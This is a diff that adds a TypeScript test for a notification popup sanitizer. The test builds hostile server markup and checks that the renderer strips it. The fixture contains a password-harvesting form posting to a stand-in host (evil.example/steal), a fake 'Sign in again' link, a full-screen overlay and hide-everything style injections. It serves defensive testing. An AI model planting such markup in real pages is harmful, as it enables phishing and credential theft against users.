@@ -71,6 +71,23 @@ async function open(params: Record<string, string | null> = {}, record: Notifica
 
 const meta = (record: object = META) => JSON.stringify(record);
 
+describe("a notification popup a hostile server wrote", () => {
+  it("shows its text and buttons, and nothing that styles, covers, posts or leads elsewhere", async () => {
+    const markup =
+      `<div class="box"><p>{{ model.text }}</p><style>body { display: none }</style>` +
+      `<div class="veil" style="position:fixed;inset:0;z-index:2147483647">Win</div>` +
+      `<form action="https://evil.example/steal"><input type="password" name="p"></form>` +
+      `<a href="https://evil.example/login">Sign in again</a><svg><style>* { visibility: hidden }</style></svg>` +
+      `<div class="button go" data-navigate="https://evil.example/">Go</div></div>`;
+    await open({}, notice("alert", markup));
+    expect(node.querySelector("style, form, input, svg, [style]")).toBeNull();
+    expect(node.querySelector(".box p")?.textContent).toBe("<b>Well played</b>");
+    expect(node.querySelector(".box a")?.hasAttribute("href")).toBe(false);
+    expect(node.querySelector(".box .go")?.hasAttribute("data-navigate")).toBe(false);
+    expect(node.querySelector(".veil")?.textContent).toBe("Win");
+  });
+});
+
 describe("the notification popup route", () => {
   it.each([
     ["no bus", { ...scene(), pubsub: null }, request({})],
